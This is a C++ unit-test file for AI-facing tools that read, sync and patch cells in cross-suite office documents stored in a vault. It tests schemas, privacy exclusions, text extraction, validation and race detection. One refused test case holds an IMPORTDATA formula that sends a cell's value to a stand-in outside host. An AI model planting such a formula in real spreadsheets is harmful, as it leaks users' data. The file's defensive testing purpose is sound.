/*
 * Runs the tools through their JSON text interface and checks both the replies and the files left
 * on disk in a temporary vault. The fixture builds the engine, the registry and a fake google
 * mirror around one vault wrapper, and the tools share those objects along with the fixture's
 * on/off flag. A document has to be written and registered before a tool can name it by id.
 * Patched workbooks are judged by reading the hub file again, not by trusting the reply. The
 * wrapper can replace a file straight after a read, which plays the part of a second writer.
 */
#include "internal/interchange/tools.h"

#include <gtest/gtest.h>

#include "base/fs.h"
#include "base/testing/temp_dir.h"
#include "internal/interchange/ooxml/pptx.h"
#include "internal/interchange/ooxml/testing/peers.h"
#include "internal/interchange/ooxml/xlsx.h"
#include "internal/interchange/testing/fakes.h"
#include "internal/interchange/vaultfs.h"

namespace zz::interchange {
namespace {

namespace fs = std::filesystem;
using testing::readFile;
using testing::writeFile;

// Builds the bytes of a workbook with a single sheet named Budget, the name the patch tests pass
// as their sheet argument. Only whether extraFamilies is empty matters: with one or more entries
// the package is reopened and a chart part is put in, whatever the strings say.
std::string workbook(const std::vector<model::Cell>& cells, const std::vector<std::string>& extraFamilies = {}) {
  model::Workbook wb;
  model::Sheet s;
  s.name = "Budget";
  s.cells = cells;
  wb.sheets.push_back(s);
  std::string bytes = *ooxml::WriteWorkbook(wb, "", ooxml::DefaultCaps);
  if (extraFamilies.empty()) return bytes;
  ooxml::Package pkg = *ooxml::Open(bytes, ooxml::DefaultCaps);
  // The part is added to the raw package because the model written above has no chart in it. Its
  // mere presence is what the patch tool later reports as the out-of-profile feature "chart".
  pkg.Put("xl/charts/chart1.xml", "<chart/>");
  return *pkg.Bytes();
}

// The value is set even when a formula is given, so a formula cell carries its stored result too,
// as in A2 with the value 2 and the formula A1*2.
model::Cell numberCell(std::string ref, double v, std::string formula = "") {
  model::Cell c;
  c.ref = std::move(ref);
  c.value.type = "number";
  c.value.number = v;
  c.formula = std::move(formula);
  return c;
}

// The hub's file changes after each read, as if edited elsewhere.
class ChangingVault final : public VaultFS {
 public:
  ChangingVault(std::shared_ptr<VaultFS> v, fs::path root) : v_(std::move(v)), root_(std::move(root)) {}
  Result<std::string> ReadFile(const Context& ctx, const std::string& rel) override {
    auto r = v_->ReadFile(ctx, rel);
    // The overwrite has to come after the real read: the caller then holds the old bytes while the
    // disk already holds a workbook whose only cell is Z9. Done the other way round, the caller
    // would read the new content and there would be no race to detect.
    if (armed) writeFile(root_ / rel, workbook({numberCell("Z9", 1)}));
    return r;
  }
  Result<Fingerprint> Stat(const Context& ctx, const std::string& rel) override { return v_->Stat(ctx, rel); }
  Result<> WriteFileAtomic(const Context& ctx, const std::string& rel, std::string_view bytes) override {
    return v_->WriteFileAtomic(ctx, rel, bytes);
  }
  Result<> CreateFile(const Context& ctx, const std::string& rel, std::string_view bytes) override {
    return v_->CreateFile(ctx, rel, bytes);
  }
  // Off by default, so the wrapper only forwards until a test arms it. While it is on, each read
  // through the wrapper replaces the file that was read.
  bool armed = false;

 private:
  std::shared_ptr<VaultFS> v_;
  fs::path root_;
};

// Members are initialised in the order they are declared, and that order matters here: the vault
// and the registry need the temporary folder's path, and the engine needs the vault, the registry
// and the adapter. Destruction runs backwards, so the tools, whose callback points at this
// fixture, go first and the folder last.
class ToolsTest : public ::testing::Test {
 protected:
  void SetUp() override { build(); }
  void build() {
    ToolsDeps deps;
    deps.engine = engine_;
    deps.vault = changing_;
    deps.store = store_;
    // Captures the fixture rather than the flag's value, so a test can flip on_ after the tools
    // are built and the next call sees it.
    deps.enabled = [this] { return on_; };
    deps.withheld = [](const std::string& path) -> std::optional<Error> {
      // A search from the end limited to position 0 is a prefix test: "Private/p.docx" is
      // withheld, "Plans/Private/p.docx" would not be.
      if (path.rfind("Private/", 0) == 0) return Error("note is excluded from AI features");
      return std::nullopt;
    };
    for (auto& t : Tools(std::move(deps))) tools_[t.Name] = t;
  }
  // Writes the file before registering it, so the hub exists when the engine is given its path.
  // The check is an EXPECT because a fatal assertion needs a function that returns void.
  std::string add(const std::string& path, const std::string& bytes) {
    writeFile(tmp_ / path, bytes);
    auto id = engine_->Register(ctx_, path);
    EXPECT_TRUE(id) << id.error().Message();
    return *id;
  }
  Result<std::string> call(const std::string& tool, const Json& args) {
    return tools_.at(tool).Execute(ctx_, args.dump());
  }
  // A tool's error is passed on unchanged, so callers can test its message or kind; only a
  // successful reply is parsed.
  Result<Json> callJson(const std::string& tool, const Json& args) {
    auto r = call(tool, args);
    if (!r) return r.error();
    return *ParseJson(*r);
  }
  // Reads straight from disk, not through the wrapper, so looking at the result can never set off
  // the simulated second writer.
  model::Workbook hubWorkbook(const std::string& path) {
    return *ooxml::ReadWorkbook(readFile(tmp_ / path), ooxml::DefaultCaps);
  }

  base::testing::TempDir tmp_;
  Context ctx_ = Context::Background();
  std::shared_ptr<DirVaultFS> vault_ = std::make_shared<DirVaultFS>(*DirVaultFS::New(tmp_.path().string(), 0));
  std::shared_ptr<ChangingVault> changing_ = std::make_shared<ChangingVault>(vault_, tmp_.path());
  std::shared_ptr<FileRegistryStore> store_ =
      std::make_shared<FileRegistryStore>(*FileRegistryStore::New(tmp_.path().string()));
  std::shared_ptr<testing::FakeAdapter> google_ = std::make_shared<testing::FakeAdapter>("google");
  std::shared_ptr<Engine> engine_ =
      std::make_shared<Engine>(changing_, store_, std::vector<std::shared_ptr<MirrorAdapter>>{google_});
  bool on_ = true;
  std::map<std::string, aitools::Tool> tools_;
};

TEST_F(ToolsTest, RecordsSchemasAndTheSwitch) {
  const std::vector<std::pair<std::string, bool>> want = {{"list_cross_suite_documents", true},
                                                          {"read_cross_suite_document", true},
                                                          {"sync_cross_suite_document", false},
                                                          {"update_spreadsheet_cells", false},
                                                          {"resolve_cross_suite_conflict", false}};
  // Leaves out both optional callbacks, which the dependencies allow, and fixes the order of the
  // list as well as its content. The size is asserted before the loop so that indexing by want
  // stays in range.
  const auto list = Tools(ToolsDeps{engine_, vault_, store_});
  ASSERT_EQ(list.size(), want.size());
  for (std::size_t i = 0; i < want.size(); ++i) {
    EXPECT_EQ(list[i].Name, want[i].first);
    EXPECT_EQ(list[i].ReadOnly, want[i].second);
  }
  EXPECT_EQ(list[0].Description,
            "List cross-suite documents (.docx, .xlsx, .pptx) registered in the open vault and their mirror sync "
            "states. Encrypted documents are omitted.");
  EXPECT_EQ(list[3].Description,
            "Update specific A1 cells in a cross-suite .xlsx spreadsheet identified by document_id, validate against "
            "VIP-1, and trigger a sync pass.");
  // The schemas here are compared as whole text, so key order and wording count. The longer one
  // for cell updates is parsed and checked in parts further down.
  EXPECT_EQ(list[0].Parameters, R"({"type":"object","properties":{},"additionalProperties":false})");
  EXPECT_EQ(
      list[1].Parameters,
      R"j({"type":"object","properties":{"document_id":{"type":"string","description":"Registry document ID (doc_...)"}},"required":["document_id"],"additionalProperties":false})j");
  EXPECT_EQ(
      list[4].Parameters,
      R"j({"type":"object","properties":{"document_id":{"type":"string","description":"Registry document ID (doc_...)"},"winner":{"type":"string","enum":["hub","google","apple","proton"]}},"required":["document_id","winner"],"additionalProperties":false})j");
  const Json update = *ParseJson(list[3].Parameters);
  // Only ref is required, which is what lets a patch without a value or formula mean "empty this
  // cell".
  EXPECT_EQ(update["properties"]["cells"]["items"]["required"], Json::array({"ref"}));
  EXPECT_EQ(update["properties"]["cells"]["items"]["properties"]["value"]["properties"]["type"]["enum"],
            Json::array({"", "string", "number", "bool", "error"}));

  on_ = false;
  for (const auto& [name, tool] : tools_) {
    // Empty arguments lack the document_id that some of these tools require, yet the error is
    // still the disabled one: the switch is consulted before the arguments are judged.
    auto r = tool.Execute(ctx_, "{}");
    ASSERT_FALSE(r) << name;
    EXPECT_TRUE(r.error().Is(ErrCrossSuiteDisabled)) << name;
  }
}

TEST_F(ToolsTest, ListAndRead) {
  // A null argument value goes out as the text "null", and the list tool accepts it. An empty
  // registry gives an empty array, not an error.
  EXPECT_EQ(*call("list_cross_suite_documents", nullptr), "[]");
  const std::string b = add("b.docx", testing::makePackage("document", "x"));
  const std::string enc = add("a-secret.docx", testing::makePackage("document", "x"));
  ASSERT_TRUE(engine_->SetEncrypted(ctx_, enc, true));
  const std::string priv = add("Private/p.docx", testing::makePackage("document", "x"));
  const std::string a = add("a.xlsx", workbook({numberCell("A1", 5)}));
  // Mirrors are cleared through the store so that one entry has none at all. The list must then
  // leave out its "mirrors" key and call it inSync, while b.docx keeps the pending google mirror
  // it got on registration.
  Registry reg = *store_->Load(ctx_);
  reg.Documents.at(a).Mirrors.clear();
  ASSERT_TRUE(store_->Save(ctx_, reg));

  const Json list = *callJson("list_cross_suite_documents", nullptr);
  // Four documents are registered and two are listed: the encrypted one and the one under Private/
  // are dropped without a trace. a.xlsx comes first although it was registered last.
  ASSERT_EQ(list.size(), 2u);
  EXPECT_EQ(list[0].dump(), fmt::format(R"({{"id":"{}","kind":"spreadsheet","path":"a.xlsx","state":"inSync"}})", a));
  EXPECT_EQ(list[1]["mirrors"].dump(), R"([{"side":"google","state":"pending"}])");

  EXPECT_TRUE(call("read_cross_suite_document", {{"document_id", enc}}).error().Is(ErrEncryptedExcluded));
  EXPECT_EQ(call("read_cross_suite_document", {{"document_id", priv}}).error().Message(),
            "note is excluded from AI features");
  EXPECT_EQ(call("read_cross_suite_document", Json::object()).error().Message(),
            "missing required argument \"document_id\"");
  EXPECT_TRUE(call("read_cross_suite_document", {{"document_id", "doc_none"}}).error().Is(ErrUnknownDocument));
  // An argument of the wrong type is reported differently from a missing one. Only the prefix is
  // checked, since the rest is the parser's own wording.
  EXPECT_EQ(call("read_cross_suite_document", {{"document_id", 5}}).error().Message().rfind("invalid arguments: ", 0),
            0u);

  // Runs of a paragraph join; empty paragraphs and deleted text leave nothing.
  ooxml::Package pkg = *ooxml::Open(testing::makePackage("document", ""), ooxml::DefaultCaps);
  pkg.Put(
      "word/document.xml",
      R"(<w:document xmlns:w="http://schemas.openxmlformats.org/wordprocessingml/2006/main"><w:body>)"
      R"(<w:p><w:r><w:t>Hello </w:t></w:r><w:r><w:t>world</w:t></w:r></w:p><w:p/>)"
      R"(<w:p><w:del><w:r><w:delText>gone</w:delText></w:r></w:del><w:r><w:t xml:space="preserve"> kept &amp; </w:t></w:r></w:p>)"
      R"(</w:body></w:document>)");
  // Replaces the hub behind the engine's back; the read below must return the file's present text,
  // not what was there at registration.
  writeFile(tmp_ / "b.docx", *pkg.Bytes());
  const Json read = *callJson("read_cross_suite_document", {{"document_id", b}});
  // The first paragraph gives "Hello " + "world" and a line break, the second nothing, the third "
  // kept & " with its outer spaces intact and the entity decoded.
  EXPECT_EQ(read["plainText"], "Hello world\n kept & \n");
  EXPECT_EQ(read["kind"], "document");
  EXPECT_FALSE(read.contains("outside"));

  fs::remove(tmp_ / "b.docx");
  // The id is still registered, so a vanished file must surface as a not-found error from the file
  // system and not as an unknown document.
  EXPECT_TRUE(base::isNotExist(call("read_cross_suite_document", {{"document_id", b}}).error()));
}

// A text box once, after the paragraph that holds it; a tab stays a tab.
TEST_F(ToolsTest, DocumentTextFollowsReadingOrder) {
  ooxml::Package pkg = *ooxml::Open(testing::makePackage("document", ""), ooxml::DefaultCaps);
  pkg.Put("word/document.xml",
          R"(<w:document xmlns:w="http://schemas.openxmlformats.org/wordprocessingml/2006/main" )"
          R"(xmlns:mc="http://schemas.openxmlformats.org/markup-compatibility/2006"><w:body>)"
          R"(<w:p><w:r><w:t>Before</w:t><w:tab/><w:t>box</w:t></w:r><w:r><mc:AlternateContent><mc:Choice )"
          R"(Requires="wps"><w:drawing><w:txbxContent><w:p><w:r><w:t>In the box</w:t></w:r></w:p></w:txbxContent>)"
          R"(</w:drawing></mc:Choice><mc:Fallback><w:pict><w:txbxContent><w:p><w:r><w:t>In the box</w:t></w:r></w:p>)"
          R"(</w:txbxContent></w:pict></mc:Fallback></mc:AlternateContent></w:r><w:r><w:t>, after</w:t></w:r></w:p>)"
          R"(<w:p><w:r><w:t>Next</w:t></w:r></w:p></w:body></w:document>)");
  const std::string id = add("box.docx", *pkg.Bytes());
  const Json read = *callJson("read_cross_suite_document", {{"document_id", id}});
  // The box text sits in both the Choice and the Fallback branch but may appear once. The runs
  // around it join into one line, "Before\tbox, after", and the box follows as a line of its own.
  EXPECT_EQ(read["plainText"], "Before\tbox, after\nIn the box\nNext\n");
}

TEST_F(ToolsTest, DeckTextFollowsTheSlideList) {
  model::Deck deck;
  deck.size = model::kDefaultSlideSize;
  // Eleven slides are needed to expose a sort by name: as text, "slide10" comes before "slide2",
  // which would put the tenth slide's text under the heading for slide 2.
  for (int i = 1; i <= 11; ++i) {
    model::Slide s;
    s.layout = "blank";
    // Slide 4 stays empty. It must keep its heading with a blank line after it, so that the
    // numbers of later slides do not shift.
    if (i != 4) {
      model::SlideElement e;
      e.kind = "textBox";
      // 914400 EMU is one inch.
      e.widthEmu = e.heightEmu = 914400;
      model::Paragraph p;
      model::Run run;
      run.text = "Text of slide " + std::to_string(i);
      p.runs.push_back(run);
      e.paragraphs.push_back(p);
      s.elements.push_back(e);
    }
    deck.slides.push_back(s);
  }
  const std::string id = add("talk.pptx", *ooxml::WriteDeck(&deck, "", ooxml::DefaultCaps));
  const std::string text = (*callJson("read_cross_suite_document", {{"document_id", id}}))["plainText"];
  EXPECT_NE(text.find("## Slide 2\nText of slide 2\n"), std::string::npos) << text;
  EXPECT_NE(text.find("## Slide 4\n\n## Slide 5\nText of slide 5\n"), std::string::npos) << text;
  EXPECT_NE(text.find("## Slide 11\nText of slide 11\n"), std::string::npos) << text;
}

TEST_F(ToolsTest, PatchingCells) {
  const std::string id = add(
      "Plans/Budget.xlsx", workbook({numberCell("A1", 1), numberCell("A2", 2, "A1*2"), numberCell("C3", 3, "FOO(1)")}));
  // "b1" and "$B$1" name the same cell once case and dollar signs are normalised, and the later
  // patch wins, so B1 ends as 7. An empty formula turns A2 into a plain number, and " =SUM(A1:B1)"
  // loses its leading space and equals sign before it is stored.
  auto cells = Json::array({
      {{"ref", "b1"}, {"value", {{"type", "number"}, {"number", 1}}}},
      {{"ref", "$B$1"}, {"value", {{"type", "number"}, {"number", 7}}}},
      {{"ref", "A2"}, {"value", {{"type", "number"}, {"number", 4}}}, {"formula", ""}},
      {{"ref", "A3"}, {"value", {{"type", "number"}, {"number", 8}}}, {"formula", " =SUM(A1:B1)"}},
  });
  const Json r = *callJson("update_spreadsheet_cells", {{"document_id", id}, {"sheet", "Budget"}, {"cells", cells}});
  // Counts patches, not distinct cells: four patches touch only B1, A2 and A3.
  EXPECT_EQ(r["updatedCells"], 4);
  EXPECT_EQ(r["pass"]["Pushed"], Json::array({"google"}));
  const model::Workbook wb = hubWorkbook("Plans/Budget.xlsx");
  std::map<std::string, model::Cell> byRef;
  for (const auto& c : wb.sheets[0].cells) byRef[c.ref] = c;
  EXPECT_EQ(byRef["B1"].value.number, 7);
  EXPECT_EQ(byRef["A2"].formula, "");
  EXPECT_EQ(byRef["A3"].formula, "SUM(A1:B1)");
  EXPECT_EQ(byRef["C3"].formula, "FOO(1)");  // an untouched finding does not block
  // A cell emptied is gone from the sheet.
  ASSERT_TRUE(callJson("update_spreadsheet_cells",
                       {{"document_id", id}, {"sheet", "Budget"}, {"cells", Json::array({{{"ref", "B1"}}})}}));
  const model::Workbook emptied = hubWorkbook("Plans/Budget.xlsx");
  for (const auto& c : emptied.sheets[0].cells) EXPECT_NE(c.ref, "B1");

  // Taken after the successful patches, so the byte comparison after the loop shows that no
  // refused call wrote to the hub.
  const std::string before = readFile(tmp_ / "Plans/Budget.xlsx");
  struct Case {
    const char* name;
    Json args;
    std::string want;
  };
  auto patch = [&](Json cell, std::string sheet = "Budget") {
    return Json{{"document_id", id}, {"sheet", sheet}, {"cells", Json::array({cell})}};
  };
  // Each case breaks one rule. Sheet names match by exact case, row numbers start at 1, and a
  // value must fill only the field its type names. The ref given as "a1" is reported as A1, so it
  // is normalised before the value is checked. IMPORTDATA is refused although the old FOO in C3
  // was tolerated, because here the patch itself brings the formula in.
  const std::vector<Case> refused = {
      {"no cells",
       {{"document_id", id}, {"sheet", "Budget"}, {"cells", Json::array()}},
       "cells must contain at least one patch"},
      {"unknown sheet", patch({{"ref", "A1"}}, "budget"), "worksheet \"budget\" not found"},
      {"bad ref", patch({{"ref", "A0"}}), "invalid A1 cell reference \"A0\""},
      {"number with text", patch({{"ref", "a1"}, {"value", {{"type", "number"}, {"string", "x"}}}}),
       "cell A1 number value must not set string or bool fields"},
      {"empty type with a value", patch({{"ref", "A1"}, {"value", {{"bool", true}}}}),
       "cell A1 value has empty type with populated fields"},
      {"unknown type", patch({{"ref", "A1"}, {"value", {{"type", "date"}}}}),
       "cell A1 has unsupported value type \"date\""},
      {"a formula sending data out", patch({{"ref", "D1"}, {"formula", "IMPORTDATA(\"https://x.test/?\"&A1)"}}),
       "profile validation failed: Budget!D1 formula: IMPORTDATA is not in the profile's function list and may "
       "differ in Numbers or Sheets"},
  };
  for (const auto& c : refused) {
    auto res = call("update_spreadsheet_cells", c.args);
    ASSERT_FALSE(res) << c.name;
    EXPECT_EQ(res.error().Message(), c.want) << c.name;
  }
  EXPECT_EQ(readFile(tmp_ / "Plans/Budget.xlsx"), before);

  // Another writer between the read and the write.
  changing_->armed = true;
  auto raced = call("update_spreadsheet_cells", patch({{"ref", "A1"}, {"value", {{"type", "number"}, {"number", 2}}}}));
  // Switched off before anything is asserted, so that a failed check cannot leave it on and the
  // reads further down do not replace their files.
  changing_->armed = false;
  ASSERT_FALSE(raced);
  EXPECT_EQ(raced.error().Message(),
            fmt::format("hub document \"{}\" changed concurrently on disk; reload before saving", id));
  // The other writer's workbook is still in place, so the refused update did not overwrite it with
  // a result computed from stale bytes.
  EXPECT_EQ(hubWorkbook("Plans/Budget.xlsx").sheets[0].cells[0].ref, "Z9");

  // The patch aims at an ordinary cell and is refused all the same: one feature the profile cannot
  // carry makes the whole workbook read-only.
  const std::string chart = add("chart.xlsx", workbook({numberCell("A1", 1)}, {"chart"}));
  EXPECT_EQ(call("update_spreadsheet_cells",
                 {{"document_id", chart}, {"sheet", "Budget"}, {"cells", Json::array({{{"ref", "A1"}}})}})
                .error()
                .Message(),
            "spreadsheet is read-only in Zedizedu due to out-of-profile features: chart");
  const std::string doc = add("memo.docx", testing::makePackage("document", "x"));
  EXPECT_EQ(call("update_spreadsheet_cells",
                 {{"document_id", doc}, {"sheet", "Budget"}, {"cells", Json::array({{{"ref", "A1"}}})}})
                .error()
                .Message(),
            fmt::format("document \"{}\" is a document, not a spreadsheet", doc));
}

TEST_F(ToolsTest, SyncAndResolveArguments) {
  const std::string id = add("a.docx", testing::makePackage("document", "x"));
  EXPECT_EQ((*callJson("sync_cross_suite_document", {{"document_id", id}}))["Pushed"], Json::array({"google"}));
  // Sides are matched by exact case. This document is not in conflict either, yet the complaint is
  // about the winner, so the side is checked before the conflict state.
  EXPECT_EQ(call("resolve_cross_suite_conflict", {{"document_id", id}, {"winner", "Google"}}).error().Message(),
            "invalid winner side \"Google\"");
  EXPECT_EQ(call("resolve_cross_suite_conflict", {{"document_id", id}, {"winner", "hub"}}).error().Message(),
            "the document is not in conflict");
  EXPECT_EQ(call("resolve_cross_suite_conflict", {{"document_id", id}}).error().Message(),
            "missing required argument \"winner\"");
}

// The patched file as LibreOffice and openpyxl see it.
TEST_F(ToolsTest, APatchedWorkbookOpensInThePeers) {
  namespace peers = ooxml::testing;
  auto made = peers::RunPython(R"(
import sys, openpyxl
wb = openpyxl.Workbook()
ws = wb.active
ws.title = "Budget"
ws["A1"] = 10
ws["A2"] = 20
wb.save(sys.argv[1])
)",
                               {(tmp_ / "made.xlsx").string()});
  ASSERT_TRUE(made) << made.error().Message();
  // The bytes are written back to the same path they came from; the call is there to register a
  // workbook made by another program.
  const std::string id = add("made.xlsx", readFile(tmp_ / "made.xlsx"));
  ASSERT_TRUE(call(
      "update_spreadsheet_cells",
      {{"document_id", id},
       {"sheet", "Budget"},
       {"cells",
        Json::array({{{"ref", "B1"}, {"value", {{"type", "string"}, {"string", "Total"}}}},
                     {{"ref", "B2"}, {"value", {{"type", "number"}, {"number", 30}}}, {"formula", "=SUM(A1:A2)"}}})}}));
  // By default openpyxl returns a cell's formula and not its stored result, so B2 prints as
  // =SUM(A1:A2), with the equals sign the model leaves out.
  auto read = peers::RunPython(R"(
import sys, openpyxl
ws = openpyxl.load_workbook(sys.argv[1])["Budget"]
print(ws["A1"].value, ws["B1"].value, ws["B2"].value)
)",
                               {(tmp_ / "made.xlsx").string()});
  ASSERT_TRUE(read) << read.error().Message();
  EXPECT_EQ(*read, "10 Total =SUM(A1:A2)\n");
  ASSERT_TRUE(peers::ConvertWithLibreOffice({tmp_ / "made.xlsx"}, "csv", tmp_ / "out"));
  // CSV holds results where the previous check saw the formula: the second row is A2 = 20 and B2 =
  // 10 + 20 = 30.
  EXPECT_EQ(readFile(tmp_ / "out/made.csv"), "10,Total\n20,30\n");
}

}  // namespace
}  // namespace zz::interchange
